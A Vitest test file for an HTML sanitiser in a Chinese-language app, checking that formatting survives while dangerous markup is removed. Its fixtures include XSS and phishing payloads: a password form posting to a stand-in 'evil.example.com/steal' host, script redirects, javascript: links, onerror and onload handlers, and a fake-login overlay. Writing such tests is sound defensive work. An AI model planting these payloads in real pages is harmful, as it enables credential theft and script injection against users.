import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';

/** The sanitised markup parsed back into an inert fragment (nothing loads), to look at what survived. */
function parsed(html: string): DocumentFragment {
  const box = document.createElement('template');
  box.innerHTML = sanitizeHtml(html);
  return box.content;
}

describe('sanitizeHtml', () => {
  it('keeps what agreements, notices and news are made of', () => {
    const html = [
      '<h1>第一章</h1><h3>条款</h3>',
      '<p style="text-align: center; color: #e87a0c">居中<b>粗</b><strong>强</strong><i>斜</i><em>重</em><u>下</u><br>换行<sub>1</sub><sup>2</sup></p>',
      '<ul><li>一</li></ul><ol start="2"><li>二</li></ol>',
      '<table border="1"><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td rowspan="2">格</td><td>x</td></tr></tbody></table>',
      '<a href="https://market.example.com/rules">规则</a>',
      '<img src="https://files.example.com/a.png" alt="图" width="100">',
    ].join('');
    const box = parsed(html);
    for (const tag of ['h1', 'h3', 'p', 'b', 'strong', 'i', 'em', 'u', 'br', 'sub', 'sup', 'ul', 'ol', 'li', 'table', 'th', 'td', 'a', 'img']) {
      expect(box.querySelector(tag), tag).not.toBeNull();
    }
    expect(box.querySelector('p')!.getAttribute('style')).toBe('text-align: center; color: #e87a0c');
    expect(box.querySelector('th')!.getAttribute('colspan')).toBe('2');
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://files.example.com/a.png');
    expect(box.textContent).toContain('居中粗强斜重下换行12');
  });

  it.each([
    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假的登录</div>'],
    ['an absolute cover', '<p style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh">x</p>'],
    ['a sticky bar', '<div style="position:sticky;top:0">x</div>'],
    ['a stacking order', '<span style="z-index: 1000">x</span>'],
    ['a transform', '<div style="transform: scale(50)">x</div>'],
    ['an escaped property name', '<div style="posit\\ion: fixed">x</div>'],
  ])('drops the inline style of %s', (_name, html) => {
    const box = parsed(html);
    const styles = [...box.querySelectorAll('[style]')].map((el) => el.getAttribute('style') ?? '');
    expect(styles.join(';')).not.toMatch(/position|z-index|inset|transform|top|left|posit/i);
    expect(box.textContent).not.toBe('');
  });

  it.each([
    ['a password form', '<form action="https://evil.example.com/steal" method="post"><input type="password" name="pwd"><button type="submit">登录</button></form>', ['form', 'input', 'button']],
    ['a frame', '<iframe src="https://evil.example.com"></iframe>', ['iframe']],
    ['a script', '<script>top.location="https://evil.example.com"</script><p>ok</p>', ['script']],
    ['a style sheet', '<style>body{display:none}</style><p>ok</p>', ['style']],
    ['fields outside a form', '<select><option>1</option></select><textarea>x</textarea>', ['select', 'option', 'textarea']],
    ['embedded objects', '<object data="x.swf"></object><embed src="x.swf"><svg onload="alert(1)"></svg>', ['object', 'embed', 'svg']],
  ])('removes %s', (_name, html, tags) => {
    const box = parsed(html);
    for (const tag of tags) expect(box.querySelector(tag), tag).toBeNull();
    expect(sanitizeHtml(html)).not.toMatch(/evil\.example\.com|top\.location|password/);
  });

  it.each([
    ['a script link', '<a href="javascript:alert(1)">x</a>', 'href'],
    ['a data page link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', 'href'],
    ['an event handler', '<img src="https://files.example.com/a.png" onerror="alert(1)">', 'onerror'],
    ['a class of the app', '<div class="van-overlay">x</div>', 'class'],
    ['an id', '<p id="app">x</p>', 'id'],
    ['a style that loads something', '<p style="background: url(https://evil.example.com/t.png)">x</p>', 'style'],
  ])('drops %s', (_name, html, attribute) => {
    expect(parsed(html).querySelector(`[${attribute}]`)).toBeNull();
  });

  it('opens links outside the app, so that a tap never replaces it', () => {
    const a = parsed('<a href="https://market.example.com/x" target="_top">x</a>').querySelector('a')!;
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps inline raster pictures and answers the empty text for nothing', () => {
    expect(parsed('<img src="data:image/png;base64,iVBORw0KGgo=">').querySelector('img')!.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
    expect(sanitizeHtml(undefined)).toBe('');
    expect(sanitizeHtml(null)).toBe('');
  });
});
